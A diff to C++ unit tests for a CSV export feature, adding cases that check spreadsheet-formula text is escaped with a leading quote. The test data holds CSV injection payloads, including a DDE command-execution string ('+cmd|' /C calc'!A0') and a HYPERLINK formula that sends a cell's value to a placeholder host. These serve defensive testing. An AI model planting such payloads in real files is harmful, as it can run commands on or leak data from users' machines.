@@ -686,6 +686,18 @@ TEST(ExportRules, TableNamesCellsAndSlugs) {
       {"array compact and quoted", Json::array({1, 2}), "\"[1,2]\""},
       {"object in name order", Json{{"b", 1}, {"a", "x"}}, "\"{\"\"a\"\":\"\"x\"\",\"\"b\"\":1}\""},
       {"empty array", Json::array(), "[]"},
+      // A spreadsheet would run these: a leading "'" makes them text, and doubles a leading "'".
+      {"formula", "=1+1", "'=1+1"},
+      {"formula that needs quotes", "=HYPERLINK(\"http://x\",\"Abrir\")",
+       "\"'=HYPERLINK(\"\"http://x\"\",\"\"Abrir\"\")\""},
+      {"plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"minus", "-2+3", "'-2+3"},
+      {"at", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"tab", "\t=1", "'\t=1"},
+      {"carriage return first", "\r=1", "\"'\r=1\""},
+      {"already quoted formula", "'=1", "''=1"},
+      {"leading quote alone", "'ok", "'ok"},
+      {"signs inside", "a=b-c", "a=b-c"},
   };
   for (const auto& c : cells) EXPECT_EQ(csv_cell(c.value), c.want) << c.name;
 
@@ -871,6 +883,30 @@ TEST_F(FullExport, TheExportIsTheOwnersAloneUnderAnyUmask) {
   }
 }
 
+// Text cells a spreadsheet would take for formulas are written as text, in the file as read.
+TEST_F(FullExport, TextThatLooksLikeAFormulaIsWrittenAsText) {
+  exec("CREATE TABLE formulas (t TEXT, n INTEGER)");
+  exec(
+      "INSERT INTO formulas VALUES ('=HYPERLINK(\"http://x/?\"&B3,\"Abrir\")', -5), ('+cmd|'' /C calc''!A0', 1), "
+      "('@SUM(A1:A9)', NULL), ('-10', NULL), (char(9) || '=1', NULL), (char(13) || '=1', NULL), ('''=1', NULL), "
+      "('''ok', NULL), ('+55 11 99999-0000', NULL), ('a=b', NULL)");
+  Answer a = run();
+  ASSERT_TRUE(a.ok) << a.text;
+  // The same bytes the page's table reader is tested with (ui/src/kit/tables.test.ts).
+  EXPECT_EQ(file_text(out / "quorvelle-exportacao-2025-03-10" / "csv" / "formulas.csv"),
+            "\xEF\xBB\xBFt,n\r\n"
+            "\"'=HYPERLINK(\"\"http://x/?\"\"&B3,\"\"Abrir\"\")\",-5\r\n"
+            "'+cmd|' /C calc'!A0,1\r\n"
+            "'@SUM(A1:A9),\r\n"
+            "'-10,\r\n"
+            "'\t=1,\r\n"
+            "\"'\r=1\",\r\n"
+            "''=1,\r\n"
+            "'ok,\r\n"
+            "'+55 11 99999-0000,\r\n"
+            "a=b,\r\n");
+}
+
 TEST_F(FullExport, ASecondExportOfTheDayTakesTheNextNumber) {
   insert("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', 'A')");
   ASSERT_TRUE(run().ok);
@@ -909,7 +945,7 @@ TEST_F(FullExport, AFileThatCannotBeWrittenEndsTheExportAndLeavesNothing) {
   exec("CREATE TABLE \"b/x\" (v TEXT)");
   Answer a = run();
   EXPECT_FALSE(a.ok);
-  EXPECT_EQ(a.text, std::generic_category().message(ENOENT));
+  EXPECT_EQ(a.text, "não deu para gravar x.csv na exportação: o arquivo ou a pasta não existe");
   EXPECT_TRUE(fs::is_empty(out));
   EXPECT_EQ(audit("export.all"), "");
 }
